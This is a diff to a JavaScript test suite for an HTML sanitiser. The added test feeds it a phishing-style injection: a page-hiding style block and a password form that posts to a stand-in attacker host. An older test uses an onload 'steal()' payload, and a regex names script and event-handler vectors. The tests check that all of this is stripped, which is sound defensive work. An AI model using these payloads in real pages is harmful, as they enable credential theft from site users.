@@ -22,6 +22,12 @@ describe('rich text sanitising', () => {
     expect(out).not.toMatch(/script|onclick|onmouseover|onerror|iframe|svg|math|steal/)
     expect(out).toContain('正文')
     expect(out).toContain('src="http://a.test/p.png"')
+    // no style sheet for the whole app, no form that posts elsewhere
+    const quiet = sanitizeHtml(
+      '<style>body{display:none}</style><form action="http://evil.test"><input name="pw" type="password"><button formaction="http://evil.test">提交</button></form><p style="color:red">红字</p>',
+    )
+    expect(quiet).not.toMatch(/style>|display|form|input|button|evil/)
+    expect(quiet).toContain('<p style="color:red">红字</p>')
     // the content of an element that is not kept is still sanitised
     expect(sanitizeHtml('<custom-box><img src="http://a.test/q.png" onload="steal()"><b>留下</b></custom-box>')).toBe(
       '<img src="http://a.test/q.png"><b>留下</b>',
